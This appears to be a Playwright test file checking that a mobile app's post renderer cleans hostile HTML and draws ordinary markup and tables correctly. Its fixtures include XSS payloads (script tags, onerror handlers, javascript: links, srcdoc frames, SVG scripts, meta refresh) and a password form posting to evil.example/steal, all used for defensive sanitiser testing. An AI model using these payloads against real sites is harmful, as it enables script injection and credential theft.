// Post bodies as the browser draws them: a post's answer is routed to carry
// the body under test, hostile or ordinary, and the page's own document is
// inspected for what reached it.
import type { BrowserContext, Page } from 'playwright-core';

import type { Post } from '../src/api/types';
import {
  type Lang,
  loadAndSettle,
  newPhoneContext,
  openApp,
  phoneViewport,
  startedIn,
} from './support/harness';
import { recordOpenedAddresses, takeOpenedAddresses } from './support/openedAddresses';
import { sharedDemoAndBrowser } from './support/suite';

const suite = sharedDemoAndBrowser();

const postPath = '/posts/media/media-018';
const body = '[data-testid="rich-content"]';

interface HostileCase {
  name: string;
  html: string;
  /** Runs in the page on the drawn body; gives what survived that must not have. */
  survivors: (body: Element) => string[];
}

// Each case would set window.pwned, or leave an element or attribute behind, if it got through.
const hostileCases: HostileCase[] = [
  {
    name: 'a script',
    html: '<script>window.pwned = "script"</script>',
    survivors: (root) => Array.from(root.querySelectorAll('script'), (node) => node.outerHTML),
  },
  {
    name: 'an event handler on an image',
    html: '<img src="http://127.0.0.1:9/missing.png" alt="broken" onerror="window.pwned = \'onerror\'">',
    survivors: (root) =>
      Array.from(root.querySelectorAll('*')).flatMap((node) =>
        node.getAttributeNames().filter((name) => name.startsWith('on')),
      ),
  },
  {
    name: 'javascript: links, also spaced or in capitals',
    html: '<a href="javascript:window.pwned=\'href\'">script link</a> <a href=" JavaScript:window.pwned=1">spaced link</a>',
    survivors: (root) => Array.from(root.querySelectorAll('a[href]'), (node) => node.getAttribute('href')!),
  },
  {
    name: 'a frame with its own document',
    html: '<iframe srcdoc="<script>parent.pwned = \'srcdoc\'</script>"></iframe>',
    survivors: (root) =>
      Array.from(
        root.querySelectorAll('iframe:not([src*="youtube-nocookie"]), [srcdoc]'),
        (node) => node.outerHTML,
      ),
  },
  {
    name: 'plug-ins',
    html: '<object data="https://evil.example/x.swf">object fallback</object><embed src="https://evil.example/x.swf">',
    survivors: (root) => [
      ...Array.from(root.querySelectorAll('object, embed'), (node) => node.outerHTML),
      ...(root.textContent?.includes('object fallback') ? ['object fallback'] : []),
    ],
  },
  {
    name: 'a form with its fields',
    html: '<form action="https://evil.example/steal"><input name="password"><textarea>typed</textarea><button>Send it</button></form>',
    survivors: (root) => [
      ...Array.from(root.querySelectorAll('form, input, textarea, button'), (node) => node.outerHTML),
      ...['typed', 'Send it'].filter((text) => root.textContent?.includes(text)),
    ],
  },
  {
    name: 'a box fixed over the app, also with an escaped property name',
    html:
      '<div style="position:fixed;inset:0;z-index:99;background:red;color:rgb(0, 0, 255)">overlay</div>' +
      '<p style="p\\osition: absolute; top: 0">escaped</p>',
    survivors: (root) =>
      Array.from(root.querySelectorAll('div, p'))
        .filter((node) => getComputedStyle(node).position !== 'static')
        .map((node) => node.outerHTML),
  },
  {
    name: 'foreign content with scripts and links',
    html: '<svg><script>window.pwned = "svg"</script><a href="javascript:window.pwned=1"><text>svg link</text></a></svg><math><mi>math text</mi></math>',
    survivors: (root) => [
      ...Array.from(root.querySelectorAll('svg, math'), (node) => node.outerHTML),
      ...['svg link', 'math text'].filter((text) => root.textContent?.includes(text)),
    ],
  },
  {
    name: 'document metadata, styles and ids that could reach the app',
    html:
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">' +
      '<link rel="stylesheet" href="https://evil.example/x.css"><style>body { display: none }</style>' +
      '<p id="root" class="css-view" data-testid="posts-list">ids</p><img src="data:image/png;base64,AAAA" alt="data">',
    survivors: (root) =>
      Array.from(
        root.querySelectorAll(
          'base, meta, link, style, [id], [class^="css"], p[data-testid], img[src^="data:"]',
        ),
        (node) => node.outerHTML,
      ),
  },
];

function imageAddress(post: Post): string {
  return `${suite.demo.baseURL}/files/images/${post.featuredImage![0].url.split('/').pop()}`;
}

const ordinaryBody = (picture: string) =>
  '<h2>Ordinary heading</h2><p>Some <strong>strong</strong> and <em>slanted</em> words.</p>' +
  '<ul><li>first point</li><li>second point</li></ul><ol><li>step one</li></ol>' +
  `<p><a href="https://example.org/page?id=1">web link</a> <a href="mailto:info@example.org">mail link</a></p>` +
  `<p><img src="${picture}" alt="a picture" width="120" height="80"></p>` +
  // The portal's pages name their own files relative to themselves.
  `<p><img src="${new URL(picture).pathname}" alt="a relative picture" width="120" height="80"></p>` +
  '<iframe src="https://www.youtube.com/embed/abc123?start=5" srcdoc="<p>x</p>" onload="window.pwned=1"></iframe>';

const row = (...cells: string[]) => `<tr>${cells.map((cell) => `<td>${cell}</td>`).join('')}</tr>`;

/** The cases of the phones' table model, drawn by the browser: each gives the header and body texts. */
const tableCases = [
  {
    name: 'a header row of three and four body rows',
    html: `<table><thead><tr><th>A</th><th>B</th><th>C</th></tr></thead><tbody>${row('1', '2', '3')}${row('4', '5', '6')}${row('7', '8', '9')}${row('10', '11', '12')}</tbody></table>`,
    header: ['A', 'B', 'C'],
    rows: [
      ['1', '2', '3'],
      ['4', '5', '6'],
      ['7', '8', '9'],
      ['10', '11', '12'],
    ],
  },
  {
    name: 'no header cells: the first row is the header',
    html: `<table>${row('a', 'b', 'c', 'd')}${row('e', 'f', 'g', 'h')}${row('i', 'j', 'k', 'l')}</table>`,
    header: ['a', 'b', 'c', 'd'],
    rows: [
      ['e', 'f', 'g', 'h'],
      ['i', 'j', 'k', 'l'],
    ],
  },
  {
    name: 'seven cells in two rows make rows of four',
    html: `<table>${row('1', '2', '3', '4')}${row('5', '6', '7')}</table>`,
    header: ['1', '2', '3', '4'],
    rows: [['5', '6', '7']],
  },
  {
    name: 'neither header nor data cells',
    html: '<table><caption>Nothing</caption><tr></tr></table>',
    header: [],
    rows: [],
  },
];

interface DrawnTable {
  header: string[];
  rows: string[][];
  headerColour?: string;
  /** Colours of the header's texts, as drawn. */
  headerTextColours: string[];
  rowColours: string[];
  cellWidths: number[];
  cellAlignments: string[];
}

/** The contrast of two CSS "rgb(…)" colours, as the accessibility guidelines reckon it. */
function contrastRatio(first: string, second: string): number {
  const luminance = (colour: string) => {
    const [r, g, b] = colour
      .match(/\d+(\.\d+)?/g)!
      .slice(0, 3)
      .map((part) => {
        const channel = Number(part) / 255;
        return channel <= 0.04045 ? channel / 12.92 : ((channel + 0.055) / 1.055) ** 2.4;
      });
    return 0.2126 * r + 0.7152 * g + 0.0722 * b;
  };
  const [lighter, darker] = [luminance(first), luminance(second)].sort((a, b) => b - a);
  return (lighter + 0.05) / (darker + 0.05);
}

/** Reads the drawn tables of the body: texts by row, colours, widths and alignment of the cells. */
function readTables(page: Page): Promise<DrawnTable[]> {
  return page.locator(body).evaluate((root) =>
    Array.from(root.querySelectorAll('[data-testid="content-table"]'), (table) => {
      // A nested table's own rows are not the outer table's.
      const own = (selector: string) =>
        Array.from(table.querySelectorAll(selector)).filter(
          (node) => node.closest('[data-testid="content-table"]') === table,
        );
      const cellsOf = (rowNode: Element) =>
        // Rows out of view are not laid out, and have no inner text yet: read their text content.
        Array.from(rowNode.children, (cell) => (cell.textContent ?? '').replace(/[ \t\n\r\f]+/g, ' ').trim());
      const headerRow = own('[data-testid="content-table-header"]')[0];
      const bodyRows = own('[data-testid^="content-table-row-"]');
      const cells = own('[data-testid^="content-table-row-"] > *, [data-testid="content-table-header"] > *');
      return {
        header: headerRow ? cellsOf(headerRow) : [],
        rows: bodyRows.map(cellsOf),
        headerColour: headerRow ? getComputedStyle(headerRow).backgroundColor : undefined,
        headerTextColours: headerRow
          ? Array.from(headerRow.querySelectorAll('*'))
              .filter((node) =>
                Array.from(node.childNodes).some(
                  (child) => child.nodeType === 3 && child.textContent!.trim(),
                ),
              )
              .map((node) => getComputedStyle(node).color)
          : [],
        rowColours: bodyRows.map((node) => getComputedStyle(node).backgroundColor),
        cellWidths: cells.map((cell) => Math.round(cell.getBoundingClientRect().width)),
        cellAlignments: cells.map((cell) => getComputedStyle(cell.firstElementChild!).textAlign),
      };
    }),
  );
}

describe.each<Lang>(['ar', 'en'])('post bodies in the browser, in %s', (lang) => {
  let context: BrowserContext;
  let page: Page;
  let routedBody = '';
  let post: Post;

  beforeAll(async () => {
    context = await newPhoneContext(suite.browser);
    await recordOpenedAddresses(context);
    page = await context.newPage();
    await openApp(page, suite.demo.baseURL, startedIn(lang));
    await page.route('**/api/posts/media-018*', async (route) => {
      const response = await route.fetch();
      const real = (await response.json()) as Post;
      await route.fulfill({ response, json: { ...real, content: { ...real.content, raw: routedBody } } });
    });
    const answer = await fetch(`${suite.demo.baseURL}/api/posts/media-018`, {
      headers: { 'Accept-Language': lang },
    });
    post = (await answer.json()) as Post;
  });
  afterAll(() => context.close());

  async function openWithBody(html: string, shown: string): Promise<void> {
    routedBody = html;
    await loadAndSettle(page, `${suite.demo.baseURL}${postPath}`);
    await page.locator(body).getByText(shown).first().waitFor();
  }

  describe('hostile markup', () => {
    beforeAll(async () => {
      const cases = hostileCases.map((entry, index) => `<p>case ${index}</p>${entry.html}`).join('');
      await openWithBody(`${cases}<p>end of the hostile body</p>`, 'end of the hostile body');
      // Give handlers and refreshes a moment to fire, if any got through.
      await page.waitForTimeout(500);
    });

    test.each(hostileCases)('$name: nothing of it survives', async ({ survivors }) => {
      expect(await page.locator(body).evaluate(survivors)).toEqual([]);
      expect(await page.evaluate(() => (window as unknown as { pwned?: unknown }).pwned)).toBeUndefined();
      expect(new URL(page.url()).pathname).toBe(postPath);
    });

    test('what is harmless around it stays: texts, a dropped link’s words, allowed styles', async () => {
      const root = page.locator(body);
      for (const text of ['overlay', 'escaped', 'ids', 'script link', 'spaced link']) {
        await root.getByText(text, { exact: true }).waitFor();
      }
      expect(await root.getByText('overlay').evaluate((node) => getComputedStyle(node).color)).toBe(
        'rgb(0, 0, 255)',
      );
      await root.getByText('script link').click();
      expect(await takeOpenedAddresses(page)).toEqual([]);
      // The app itself is still there and in charge.
      await page.locator('[role="tablist"]').waitFor();
      expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none');
    });
  });

  describe('ordinary markup', () => {
    beforeAll(async () => {
      await openWithBody(ordinaryBody(imageAddress(post)), 'step one');
    });

    test('headings, paragraphs, lists, links and pictures are drawn in the regular face', async () => {
      const root = page.locator(body);
      await root.getByRole('heading', { name: 'Ordinary heading' }).waitFor();
      expect(await root.locator('li').allInnerTexts()).toEqual(['first point', 'second point', 'step one']);
      expect(await root.getByRole('link', { name: 'web link' }).getAttribute('href')).toBe(
        'https://example.org/page?id=1',
      );
      expect(await root.getByRole('link', { name: 'mail link' }).getAttribute('href')).toBe(
        'mailto:info@example.org',
      );
      const looks = await root.evaluate((node) =>
        ['h2', 'strong', 'p', 'li'].map((tag) => {
          const style = getComputedStyle(node.querySelector(tag)!);
          return [tag, style.fontFamily, style.fontWeight, style.textAlign];
        }),
      );
      // The body is English: on an Arabic screen it names its language and
      // stands at its own leading edge, as it does on an English one.
      expect(looks).toEqual([
        ['h2', 'Cairo-400', '400', 'left'],
        ['strong', 'Cairo-400', '400', 'left'],
        ['p', 'Cairo-400', '400', 'left'],
        ['li', 'Cairo-400', '400', 'left'],
      ]);
      // The body's own element, inside the renderer's host.
      expect(
        await root.evaluate((node) => {
          const own = node.firstElementChild!;
          return [own.getAttribute('lang'), own.getAttribute('dir')];
        }),
      ).toEqual(lang === 'ar' ? ['en', 'ltr'] : [null, null]);
      const headingSize = await root.getByRole('heading').evaluate((node) => getComputedStyle(node).fontSize);
      expect(headingSize).toBe('21px');

      for (const name of ['a picture', 'a relative picture']) {
        const picture = root.getByRole('img', { name, exact: true });
        await picture.scrollIntoViewIfNeeded();
        await picture.evaluate((image: HTMLImageElement) => image.decode());
        expect(await picture.evaluate((image: HTMLImageElement) => image.naturalWidth)).toBeGreaterThan(0);
        expect(await picture.getAttribute('src')).toBe(imageAddress(post));
      }
    });

    test('a pressed link opens through the app, not in place', async () => {
      await page.locator(body).getByRole('link', { name: 'web link' }).click();
      expect(await takeOpenedAddresses(page)).toEqual(['https://example.org/page?id=1']);
      expect(new URL(page.url()).pathname).toBe(postPath);
    });

    test('a frame becomes the sandboxed player of the video its address names, from its start time', async () => {
      const frames = await page
        .locator(body)
        .evaluate((root) =>
          Array.from(root.querySelectorAll('iframe'), (frame) =>
            Object.fromEntries(frame.getAttributeNames().map((name) => [name, frame.getAttribute(name)])),
          ),
        );
      expect(frames).toEqual([
        expect.objectContaining({
          src: 'https://www.youtube-nocookie.com/embed/abc123?start=5',
          sandbox: 'allow-scripts allow-same-origin allow-presentation',
          height: '300',
        }),
      ]);
      expect(frames[0]).not.toHaveProperty('srcdoc');
      expect(frames[0]).not.toHaveProperty('onload');
    });
  });

  describe('tables', () => {
    beforeAll(async () => {
      const cases = tableCases.map((entry) => entry.html).join('<p>between</p>');
      const marked =
        '<table><tr><th>Name</th><th><b>Bold</b> head</th></tr>' +
        '<tr><td><a href="https://example.org/cell">cell link</a></td><td><img src="x" onerror="window.pwned=1">1&nbsp;000 &amp; more</td></tr></table>';
      await openWithBody(`${cases}${marked}<p>after the tables</p>`, 'after the tables');
    });

    test('every text of a header row, plain or marked up, reaches 4.5:1 on its blue', async () => {
      const drawn = await readTables(page);
      const headers = drawn.filter((table) => table.headerColour);
      expect(headers.length).toBeGreaterThan(1);
      for (const table of headers) {
        expect(table.headerTextColours.length).toBeGreaterThan(0);
        for (const colour of table.headerTextColours) {
          expect(contrastRatio(colour, table.headerColour!)).toBeGreaterThanOrEqual(4.5);
        }
      }
    });

    test('each table has the rows and header of the shared table model', async () => {
      const drawn = await readTables(page);
      expect(drawn.map(({ header, rows }) => ({ header, rows }))).toEqual([
        ...tableCases.map(({ header, rows }) => ({ header, rows })),
        { header: ['Name', 'Bold head'], rows: [['cell link', '1\u00a0000 & more']] },
      ]);
    });

    test('the header and the striped body have the table colours; every cell is a centred column', async () => {
      const [first] = await readTables(page);
      expect(first.headerColour).toBe('rgb(83, 119, 145)');
      expect(first.rowColours).toEqual([
        'rgb(231, 230, 225)',
        'rgb(247, 246, 231)',
        'rgb(231, 230, 225)',
        'rgb(247, 246, 231)',
      ]);
      const columnWidth = Math.round(phoneViewport.width * 0.28);
      expect(new Set(first.cellWidths)).toEqual(new Set([columnWidth]));
      expect(new Set(first.cellAlignments)).toEqual(new Set(['center']));
    });

    test('cells with markup are cleaned like the body, and their links open through the app', async () => {
      const root = page.locator(body);
      expect(await root.locator('[onerror]').count()).toBe(0);
      expect(await root.getByText('Bold', { exact: true }).evaluate((node) => node.tagName)).toBe('B');
      await root.getByRole('link', { name: 'cell link' }).click();
      expect(await takeOpenedAddresses(page)).toEqual(['https://example.org/cell']);
      expect(await page.evaluate(() => (window as unknown as { pwned?: unknown }).pwned)).toBeUndefined();
    });
  });

  test('a long, wide table scrolls sideways as a whole and its body on its own, under the header', async () => {
    const rows = Array.from({ length: 50 }, (_, n) => row(`row ${n}`, '1', '2', '3', '4')).join('');
    await openWithBody(
      `<table><tr><th>H1</th><th>H2</th><th>H3</th><th>H4</th><th>H5</th></tr>${rows}</table><p>after</p>`,
      'row 0',
    );
    const table = page.locator(body).getByTestId('content-table');
    const measures = await table.evaluate((box) => {
      const [sideways, bodyScroller] = Array.from(box.querySelectorAll('[tabindex="0"]')) as HTMLElement[];
      const header = box.querySelector('[data-testid="content-table-header"]')!;
      return {
        wide: sideways.scrollWidth > sideways.clientWidth,
        tall: bodyScroller.scrollHeight > bodyScroller.clientHeight,
        bodyHeight: bodyScroller.clientHeight,
        headerAboveBody:
          header.getBoundingClientRect().bottom <= bodyScroller.getBoundingClientRect().top + 1,
        headerOutsideBody: !bodyScroller.contains(header),
        lastRow: bodyScroller.querySelectorAll('[data-testid^="content-table-row-"]').length,
      };
    });
    expect(measures).toEqual({
      wide: true,
      tall: true,
      bodyHeight: Math.round(phoneViewport.height * 0.6),
      headerAboveBody: true,
      headerOutsideBody: true,
      lastRow: 50,
    });
  });
});
